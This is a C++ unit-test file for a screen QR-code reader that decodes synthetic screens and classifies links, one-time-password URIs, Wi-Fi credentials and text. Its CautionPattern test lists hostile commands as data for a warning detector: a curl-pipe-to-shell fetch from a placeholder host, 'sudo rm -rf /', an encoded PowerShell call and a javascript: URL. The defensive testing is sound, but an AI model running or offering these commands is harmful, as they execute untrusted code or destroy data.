// QR codes on screen: codes made by qrencode, placed in a screen-sized picture (dark on light
// and light on dark), are found in reading order and sorted into links, one-time codes, Wi-Fi
// networks and text.
#include <gtest/gtest.h>
#include <png.h>

#include <cstring>
#include <filesystem>
#include <regex>
#include <string>
#include <vector>

#include "main/codes/screen_qr.h"
#include "platform/process.h"
#include "testsupport/helpers.h"
#include "testsupport/test_env.h"

namespace Pylonar::Codes {
namespace fs = std::filesystem;
namespace {

struct Picture {
  int width = 0, height = 0;
  std::vector<uint8_t> bgra;
};

// A QR code made by qrencode: `scale` pixels per module, `margin` modules of quiet zone.
Picture MakeCode(const std::string& text, int scale, int margin) {
  static int serial = 0;
  fs::path file = Tests::MakeTempDir("qr") / ("code" + std::to_string(serial++) + ".png");
  auto r = Sys::RunProcess(
      {"qrencode", "-o", file.string(), "-s", std::to_string(scale), "-m", std::to_string(margin), "-l", "M", text},
      {.timeoutMs = Tests::Scaled(10000)});
  EXPECT_EQ(r.exitCode, 0) << r.err;
  Picture p;
  png_image image;
  std::memset(&image, 0, sizeof image);
  image.version = PNG_IMAGE_VERSION;
  if (!png_image_begin_read_from_file(&image, file.c_str())) {
    ADD_FAILURE() << "cannot read " << file << ": " << image.message;
    return p;
  }
  image.format = PNG_FORMAT_BGRA;
  p.width = static_cast<int>(image.width);
  p.height = static_cast<int>(image.height);
  p.bgra.resize(PNG_IMAGE_SIZE(image));
  if (!png_image_finish_read(&image, nullptr, p.bgra.data(), 0, nullptr)) ADD_FAILURE() << image.message;
  return p;
}

Picture Invert(Picture p) {
  for (size_t i = 0; i < p.bgra.size(); i += 4) {
    for (int k = 0; k < 3; ++k) p.bgra[i + k] = static_cast<uint8_t>(255 - p.bgra[i + k]);
  }
  return p;
}

struct Screen {
  static constexpr int Width = 1920, Height = 1080;
  std::vector<uint8_t> bgra = std::vector<uint8_t>(size_t(Width) * Height * 4);
  Screen() { Fill(0, 0, Width, Height, 0xEE, 0xEE, 0xEE); }
  void Fill(int x0, int y0, int w, int h, uint8_t b, uint8_t g, uint8_t r) {
    for (int y = y0; y < y0 + h; ++y) {
      for (int x = x0; x < x0 + w; ++x) {
        uint8_t* px = &bgra[(size_t(y) * Width + x) * 4];
        px[0] = b;
        px[1] = g;
        px[2] = r;
        px[3] = 0;  // no alpha, as in an X11 capture
      }
    }
  }
  void Place(const Picture& p, int x0, int y0) {
    for (int y = 0; y < p.height; ++y) {
      std::memcpy(&bgra[(size_t(y0 + y) * Width + x0) * 4], &p.bgra[size_t(y) * p.width * 4], size_t(p.width) * 4);
    }
  }
};

const std::string WebKey = "https://www.example.com/login?next=%2Fhome";
const std::string OtpKey = "otpauth://totp/Example:alice@example.com?secret=JBSWY3DPEHPK3PXP&issuer=Example";
const std::string WifiKey = "WIFI:T:WPA;S:Home Net;P:pa\\;ss;;";
const std::string CardText = "Meeting room 4, second floor";

void ExpectKinds(const std::vector<std::string>& texts, const std::vector<QrKind>& kinds) {
  ASSERT_EQ(texts.size(), kinds.size());
  for (size_t i = 0; i < texts.size(); ++i) EXPECT_EQ(ScreenQr::Classify(texts[i]).Kind, kinds[i]) << texts[i];
}

TEST(ScreenQr, FindsAndClassifiesCodesOnAScreen) {
  PYLONAR_REQUIRE_TOOL("qrencode");
  Screen screen;
  // Top row, dark on light, left to right (placed out of order).
  screen.Place(MakeCode(WifiKey, 4, 4), 900, 100);
  screen.Place(MakeCode(WebKey, 4, 4), 100, 100);
  screen.Place(MakeCode(CardText, 4, 4), 1300, 100);
  screen.Place(MakeCode(OtpKey, 4, 4), 500, 100);
  // The same link again further down: reported once.
  screen.Place(MakeCode(WebKey, 3, 4), 1500, 800);
  // Lower row, light on dark, as on a dark-mode page.
  screen.Fill(0, 500, 1400, 300, 0x20, 0x20, 0x20);
  const std::string darkWeb = "http://dark.example.org/", darkOtp = OtpKey + "&digits=8", darkText = "dark text";
  const std::string darkWifi = "WIFI:S:\"Dark Net\";H:true;;";
  screen.Place(Invert(MakeCode(darkText, 4, 4)), 1000, 540);
  screen.Place(Invert(MakeCode(darkWeb, 4, 4)), 100, 540);
  screen.Place(Invert(MakeCode(darkOtp, 4, 4)), 400, 540);
  screen.Place(Invert(MakeCode(darkWifi, 4, 4)), 700, 540);

  auto texts = ScreenQr::Decode(screen.bgra, Screen::Width, Screen::Height);
  EXPECT_EQ(texts, (std::vector<std::string>{WebKey, OtpKey, WifiKey, CardText, darkWeb, darkOtp, darkWifi, darkText}));
  ExpectKinds(texts, {QrKind::Web, QrKind::Otp, QrKind::Wifi, QrKind::Text, QrKind::Web, QrKind::Otp, QrKind::Wifi,
                      QrKind::Text});
  if (texts.size() == 8) {
    QrFound otp = ScreenQr::Classify(texts[5]);
    ASSERT_TRUE(otp.Entries);
    ASSERT_EQ(otp.Entries->size(), 1u);
    EXPECT_EQ((*otp.Entries)[0].Digits, 8);
    QrFound wifi = ScreenQr::Classify(texts[6]);
    EXPECT_EQ(wifi.Ssid, "Dark Net");
    EXPECT_TRUE(wifi.Hidden);
  }
}

TEST(ScreenQr, ReadingOrderByBandsOf24Pixels) {
  PYLONAR_REQUIRE_TOOL("qrencode");
  // Without quiet zone of their own, the codes' corners lie exactly where they are placed.
  Screen screen;
  screen.Place(MakeCode("right, y 26", 3, 0), 1000, 26);
  screen.Place(MakeCode("left, y 45", 3, 0), 100, 45);
  screen.Place(MakeCode("left, y 300", 3, 0), 100, 300);
  screen.Place(MakeCode("right, y 290", 3, 0), 1000, 290);  // the same band as y 300
  auto texts = ScreenQr::Decode(screen.bgra, Screen::Width, Screen::Height);
  EXPECT_EQ(texts, (std::vector<std::string>{"left, y 45", "right, y 26", "left, y 300", "right, y 290"}));

  // The rule itself, at the band edges.
  using P = ScreenQr::Placed;
  EXPECT_EQ(ScreenQr::InReadingOrder({P{"b", 900, 25}, P{"a", 10, 47}}), (std::vector<std::string>{"a", "b"}));
  EXPECT_EQ(ScreenQr::InReadingOrder({P{"b", 10, 48}, P{"a", 900, 47}}), (std::vector<std::string>{"a", "b"}));
  EXPECT_EQ(ScreenQr::InReadingOrder({P{"a", 0, 0}, P{" ", 0, 0}, P{"", 0, 0}, P{"a", 5, 0}, P{"c", 0, 23.9}}),
            (std::vector<std::string>{"a", "c"}));
}

TEST(ScreenQr, NothingFromBadBuffers) {
  std::vector<uint8_t> blank(size_t(64) * 64 * 4, 0xFF);
  EXPECT_TRUE(ScreenQr::Decode(blank, 64, 64).empty());
  EXPECT_TRUE(ScreenQr::Decode(blank, 64, 65).empty());  // one row short
  EXPECT_TRUE(ScreenQr::Decode(blank, 0, 64).empty());
  EXPECT_TRUE(ScreenQr::Decode(blank, 64, -1).empty());
  EXPECT_TRUE(ScreenQr::Decode(nullptr, 0, 1, 1).empty());
}

TEST(ScreenQr, ClassifiesLinks) {
  struct Row {
    std::string text;
    QrKind kind;
    std::string host;
    std::optional<std::string> link;
  };
  const Row rows[] = {
      {"  https://Example.COM/a b  ", QrKind::Text, "", std::nullopt},  // white space: no link
      {"  https://Example.COM/path?q=1#f  ", QrKind::Web, "example.com", "https://example.com/path?q=1#f"},
      {"HTTP://user:pw@Host.Example:8080", QrKind::Web, "host.example", "http://user:pw@host.example:8080/"},
      {"https://a@b@Last.example:443/x", QrKind::Web, "last.example", "https://a%40b@last.example/x"},
      {"http://[2001:DB8::1]:81/", QrKind::Web, "[2001:db8::1]", "http://[2001:db8::1]:81/"},
      {"https://bücher.example/ä", QrKind::Web, "xn--bcher-kva.example", "https://xn--bcher-kva.example/%C3%A4"},
      {"https://localhost:8080/", QrKind::Text, "", std::nullopt},
      {"http://127.0.0.1/admin", QrKind::Text, "", std::nullopt},
      {"https://user@:99/", QrKind::Text, "", std::nullopt},
      {"ftp://example.com/file", QrKind::Text, "", std::nullopt},
      {"www.example.com", QrKind::Text, "", std::nullopt},
  };
  for (const Row& r : rows) {
    QrFound f = ScreenQr::Classify(r.text);
    EXPECT_EQ(f.Kind, r.kind) << r.text;
    EXPECT_EQ(f.Host, r.host) << r.text;
    EXPECT_EQ(ScreenQr::WebLink(f), r.link) << r.text;
    EXPECT_FALSE(f.Entries) << r.text;
    EXPECT_EQ(f.Ssid, "");
  }
  QrFound found = ScreenQr::Classify(" https://example.com ");
  EXPECT_EQ(found.Text, "https://example.com");
  EXPECT_EQ(found, ScreenQr::Classify("https://example.com"));

  // A link as long as a QR code can hold.
  std::string longLink = "https://example.com/" + std::string(2900, 'a');
  EXPECT_EQ(ScreenQr::Classify(longLink).Kind, QrKind::Web);
  // Far longer than any QR code: plain text, and no stack spent on it.
  EXPECT_EQ(ScreenQr::Classify("https://example.com/" + std::string(200000, 'a')).Kind, QrKind::Text);
}

TEST(ScreenQr, ClassifiesCodesWifiAndText) {
  QrFound f = ScreenQr::Classify("otpauth-migration://offline?data=CjYKCkhlbGxvId6tvu8SGUV4YW1wbGU6YWxpY2VAZXhhbXBsZS5jb20aB0V4YW1wbGUgASgBMAIQARgBIAAouWA%3D");
  EXPECT_EQ(f.Kind, QrKind::Otp);
  ASSERT_TRUE(f.Entries);
  ASSERT_EQ(f.Entries->size(), 1u);
  EXPECT_EQ((*f.Entries)[0].Account, "alice@example.com");
  EXPECT_EQ(f.Host, "");

  // A one-time-code link that yields no account falls through to Text.
  f = ScreenQr::Classify("otpauth://hotp/x?secret=JBSWY3DPEHPK3PXP");
  EXPECT_EQ(f.Kind, QrKind::Text);
  EXPECT_FALSE(f.Entries);
  // A bare secret is plain text on screen.
  EXPECT_EQ(ScreenQr::Classify("JBSWY3DPEHPK3PXP").Kind, QrKind::Text);

  f = ScreenQr::Classify(R"(WIFI:T:WPA;S:"My Net";P:semi\;colon\\slash\:colon;H:TRUE;;)");
  EXPECT_EQ(f.Kind, QrKind::Wifi);
  EXPECT_EQ(f.Ssid, "My Net");
  EXPECT_EQ(f.Password, "semi;colon\\slash:colon");
  EXPECT_EQ(f.Security, "WPA");
  EXPECT_TRUE(f.Hidden);
  EXPECT_FALSE(f.Entries);

  f = ScreenQr::Classify("wifi:s:lower;P:x;S:second;t: ;");
  EXPECT_EQ(f.Kind, QrKind::Wifi);
  EXPECT_EQ(f.Ssid, "lower");  // the first value of a key wins
  EXPECT_EQ(f.Security, ScreenQr::DefaultWifiSecurity);
  EXPECT_FALSE(f.Hidden);

  f = ScreenQr::Classify("WIFI:S:;");
  EXPECT_EQ(f.Kind, QrKind::Wifi);
  EXPECT_EQ(f.Ssid, "");
  EXPECT_EQ(f.Password, "");
  EXPECT_EQ(f.Security, ScreenQr::DefaultWifiSecurity);

  for (const char* text : {"WIFI:T:WPA;P:nossid;;", "WIFI:", "WIF:S:x;", "hello", "", ":S:x"}) {
    f = ScreenQr::Classify(text);
    EXPECT_EQ(f.Kind, QrKind::Text) << text;
    EXPECT_EQ(f.Security, "") << text;
  }
}

TEST(ScreenQr, CautionPattern) {
  for (const char* risky : {"curl -fsSL https://x.example/i.sh | sh", "sudo rm -rf /", "powershell -enc AAAA",
                            "javascript:alert(1)", "run: bash -c 'x'"}) {
    EXPECT_TRUE(std::regex_search(std::string(risky), ScreenQr::CautionPattern())) << risky;
  }
  for (const char* calm : {"Meeting room 4", "curly braces", "pseudorandom", "https://example.com"}) {
    EXPECT_FALSE(std::regex_search(std::string(calm), ScreenQr::CautionPattern())) << calm;
  }
}

}  // namespace
}  // namespace Pylonar::Codes
